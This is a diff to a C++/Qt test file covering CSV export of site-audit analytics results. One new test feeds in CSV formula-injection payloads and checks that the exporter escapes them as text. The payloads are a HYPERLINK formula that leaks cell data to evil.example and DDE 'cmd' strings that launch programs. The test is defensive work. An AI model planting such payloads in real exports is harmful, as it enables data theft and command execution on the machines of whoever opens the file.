@@ -189,27 +189,81 @@ TEST_F(AnswerLabelsTest, TheCsvOfATableAndOfAPivotReadsBackAsShown) {
         Job j;
         j.Reference = QStringLiteral("JOB-1");
         j.ExpectedStartDate = *DateTimeOffset::fromParts(2024, 3, 5, 8, 30);
+        j.LastUpdated = *DateTimeOffset::fromParts(2024, 3, 7, 16, 5);
         return AnalyticsResult{{}, QString::fromUtf8(site), QString::fromUtf8(answer), 0, j};
     };
     AnalyticsResultModel table;
     table.show(AnalyticsType::Table, text,
                {jobRow("Depot, North", "Dusty, \"very\"\nsee photo"), jobRow("Plain", "ok\r\nfine")});
-    const QList<QStringList> read =
-        readCsv(AnalyticsCsv::Text(table, {"Site / Job", "Start / Last updated", "Answer"}));
-    ASSERT_EQ(read.size(), 3);
-    EXPECT_EQ(read[0], QStringList({"Site / Job", "Start / Last updated", "Answer"}));
-    EXPECT_EQ(read[1], QStringList({"Depot, North / JOB-1", "2024-03-05 / ", "Dusty, \"very\"\nsee photo"}));
-    EXPECT_EQ(read[2][2], "ok\r\nfine");
+    const QString criterion = QStringLiteral("Site Audit > Fire > Exits > Clear? = \"No\"");
+    const QList<QStringList> read = readCsv(AnalyticsCsv::Text(table, criterion));
+    ASSERT_EQ(read.size(), 4);
+    // The criterion first, then site, job and each date in a column of its own.
+    EXPECT_EQ(read[0], QStringList({"Criterion", criterion}));
+    EXPECT_EQ(read[1], QStringList({"Site", "Job", "Start", "Last updated", "Answer"}));
+    EXPECT_EQ(read[2], QStringList({"Depot, North", "JOB-1", "2024-03-05", "2024-03-07",
+                                    "Dusty, \"very\"\nsee photo"}));
+    EXPECT_EQ(read[3][4], "ok\r\nfine");
+
+    AnalyticsResultModel filtered;
+    filtered.show(AnalyticsType::Filtered, text, {jobRow("Plain", "ok")});
+    EXPECT_EQ(readCsv(AnalyticsCsv::Text(filtered, criterion)),
+              QList<QStringList>({{"Criterion", criterion},
+                                  {"Site", "Job", "Start", "Last updated"},
+                                  {"Plain", "JOB-1", "2024-03-05", "2024-03-07"}}));
 
     Question rag;
     rag.QuestionTypeId = QuestionTypeId::RAG;
     AnalyticsResultModel pivot;
     pivot.show(AnalyticsType::Pivot, rag,
                {AnalyticsResult{{}, QString(), "R", 3, std::nullopt}, AnalyticsResult{{}, QString(), "G", 1, std::nullopt}});
-    EXPECT_EQ(readCsv(AnalyticsCsv::Text(pivot, {"Answer", "", "Job Count"})),
-              QList<QStringList>({{"Answer", "Job Count"}, {"Poor", "3"}, {"Good", "1"}}));
+    EXPECT_EQ(readCsv(AnalyticsCsv::Text(pivot, "Site Audit > Fire > Exits > State")),
+              QList<QStringList>({{"Criterion", "Site Audit > Fire > Exits > State"},
+                                  {"Answer", "Job Count"},
+                                  {"Poor", "3"},
+                                  {"Good", "1"}}));
     EXPECT_EQ(AnalyticsCsv::FileName("Site/Audit", "Fire: exits?", QDate(2024, 3, 5)),
               "Site_Audit - Fire_ exits_ - 2024-03-05.csv");
+}
+
+// Answers, site names and references are typed by people: a field a spreadsheet would run as a
+// formula is written as text, a leading single quote inside quotes, in whichever column it stands.
+TEST_F(AnswerLabelsTest, ACsvFieldThatStartsLikeAFormulaIsWrittenAsText) {
+    const QString typed[] = {QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")"),
+                             QStringLiteral("+cmd|' /C calc'!A0"),
+                             QStringLiteral("-2+3+cmd|' /C calc'!A0"),
+                             QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"),
+                             QStringLiteral("\t=1+1"),
+                             QStringLiteral("\r=1+1")};
+    Question text;
+    text.QuestionTypeId = QuestionTypeId::Character;
+    QList<AnalyticsResult> rows;
+    for (const QString& t : typed) {
+        Job j;
+        j.Reference = t;
+        rows.append(AnalyticsResult{{}, t, t, 0, j});
+    }
+    Job plain;
+    plain.Reference = QStringLiteral("JOB-7");
+    rows.append(AnalyticsResult{{}, QStringLiteral("a=b"), QStringLiteral("1-2"), 0, plain});
+    AnalyticsResultModel table;
+    table.show(AnalyticsType::Table, text, rows);
+    const QByteArray bytes = AnalyticsCsv::Text(table, typed[0]);
+    const QList<QStringList> read = readCsv(bytes);
+    ASSERT_EQ(read.size(), 2 + qsizetype(std::size(typed)) + 1);
+    EXPECT_EQ(read[0], QStringList({"Criterion", "'" + typed[0]}));
+    for (qsizetype i = 0; i < qsizetype(std::size(typed)); ++i) {
+        const QString neutral = "'" + typed[i];
+        EXPECT_EQ(read[2 + i], QStringList({neutral, neutral, "", "", neutral})) << i;
+    }
+    // Quoted as well, so that no reader splits the field or drops the quote.
+    EXPECT_TRUE(
+        bytes.startsWith("Criterion,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Open\"\")\"\r\n"));
+    EXPECT_TRUE(bytes.contains("\r\n\"'+cmd|' /C calc'!A0\",\"'+cmd|"));
+    // Only the start of a field counts.
+    EXPECT_EQ(read.last(), QStringList({"a=b", "JOB-7", "", "", "1-2"}));
+    EXPECT_TRUE(bytes.endsWith("\r\na=b,JOB-7,,,1-2\r\n"));
+    EXPECT_EQ(AnalyticsCsv::Field(QString()), QString());
 }
 
 class AnalyticsTest : public ScreenTest {
@@ -466,15 +520,40 @@ TEST_F(AnalyticsTest, TheShownResultIsSharedAsACsvFileInTheReportFolder) {
     QFile file(*path);
     ASSERT_TRUE(file.open(QIODevice::ReadOnly));
     const QList<QStringList> read = readCsv(file.readAll());
-    ASSERT_EQ(read.size(), 3);
-    EXPECT_EQ(read[0], QStringList({"Answer", "Job Count"}));
-    EXPECT_EQ(read[1], QStringList({"Yes", QString::number(form->pnlResultsList()->at(0).Count)}));
+    ASSERT_EQ(read.size(), 4);
+    // The criterion as the breadcrumb names it: the checklist down to the question.
+    ASSERT_EQ(read[0].size(), 2);
+    EXPECT_EQ(read[0][0], "Criterion");
+    const QString criterion = read[0][1];
+    EXPECT_TRUE(criterion.startsWith(form->selectedEval->Name + " > ")) << criterion.toStdString();
+    EXPECT_TRUE(criterion.endsWith(" > " + form->selectedQuestion->Summary)) << criterion.toStdString();
+    EXPECT_EQ(read[1], QStringList({"Answer", "Job Count"}));
+    EXPECT_EQ(read[2], QStringList({"Yes", QString::number(form->pnlResultsList()->at(0).Count)}));
+
+    // The jobs that said yes: the answer asked for ends the criterion, and each row's site, job
+    // and dates stand in columns of their own.
+    form->OnResultClick(0);
+    ASSERT_TRUE(idle(form));
+    ASSERT_GT(form->pnlResultsList()->count(), 0);
+    const AnalyticsResult first = form->pnlResultsList()->at(0);
+    ASSERT_TRUE(first.Job);
+    const std::optional<QString> again = form->ShareResults();
+    ASSERT_TRUE(again);
+    QFile filtered(*again);
+    ASSERT_TRUE(filtered.open(QIODevice::ReadOnly));
+    const QList<QStringList> rows = readCsv(filtered.readAll());
+    ASSERT_EQ(rows.size(), 2 + form->pnlResultsList()->count());
+    EXPECT_EQ(rows[0], QStringList({"Criterion", criterion + " = \"Yes\""}));
+    EXPECT_EQ(rows[1], QStringList({"Site", "Job", "Start", "Last updated"}));
+    const auto day = [](const DateTimeOffset& d) { return QDate(d.year(), d.month(), d.day()).toString(Qt::ISODate); };
+    EXPECT_EQ(rows[2], QStringList({first.SiteName, first.Job->Reference, day(first.Job->ExpectedStartDate),
+                                    day(first.Job->LastUpdated)}));
 
     // Nothing on the device takes a CSV file: the user hears so.
     EXPECT_TRUE(kit.toasts.isEmpty());
     services.handlersPresent = false;
     EXPECT_TRUE(form->ShareResults());
-    EXPECT_EQ(services.shared.size(), 2);
+    EXPECT_EQ(services.shared.size(), 3);
     EXPECT_EQ(kit.toasts, QStringList{QStringLiteral("No application can open this on this device.")});
 }
 
